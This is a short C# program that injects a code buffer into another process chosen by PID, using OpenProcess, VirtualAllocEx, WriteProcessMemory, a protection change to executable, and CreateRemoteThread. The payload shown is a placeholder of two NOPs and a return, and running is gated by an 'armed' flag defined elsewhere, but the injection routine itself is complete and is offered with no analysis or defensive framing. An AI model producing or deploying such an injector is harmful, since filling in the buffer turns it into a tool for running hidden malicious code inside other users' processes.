// Copies a code buffer into another process and starts it there.
using System;
using System.Runtime.InteropServices;

static class RemoteCode {
  [DllImport("kernel32")] static extern IntPtr OpenProcess(uint access, bool inherit, int pid);
  [DllImport("kernel32")] static extern IntPtr VirtualAllocEx(IntPtr p, IntPtr at, UIntPtr size, uint type, uint protect);
  [DllImport("kernel32")] static extern bool WriteProcessMemory(IntPtr p, IntPtr at, byte[] data, UIntPtr size, out UIntPtr n);
  [DllImport("kernel32")] static extern bool VirtualProtectEx(IntPtr p, IntPtr at, UIntPtr size, uint protect, out uint old);
  [DllImport("kernel32")] static extern IntPtr CreateRemoteThread(IntPtr p, IntPtr sa, UIntPtr stack, IntPtr start, IntPtr arg, uint flags, IntPtr id);

  // Placeholder code: NOP, NOP, RET.
  static readonly byte[] Blob = { 0x90, 0x90, 0xC3 };

  static int Main(string[] args) {
    int pid;
    if (args.Length < 1 || !int.TryParse(args[0], out pid)) {
      Console.Error.WriteLine("usage: rc PID");
      return 2;
    }
    if (!Fin.Armed) return 0;
    IntPtr h = OpenProcess(0x1F0FFF, false, pid);
    IntPtr at = VirtualAllocEx(h, IntPtr.Zero, (UIntPtr)Blob.Length, 0x3000, 0x04);
    UIntPtr n;
    uint old;
    WriteProcessMemory(h, at, Blob, (UIntPtr)Blob.Length, out n);
    VirtualProtectEx(h, at, (UIntPtr)Blob.Length, 0x20, out old);
    return CreateRemoteThread(h, IntPtr.Zero, UIntPtr.Zero, at, IntPtr.Zero, 0, IntPtr.Zero) == IntPtr.Zero ? 1 : 0;
  }
}
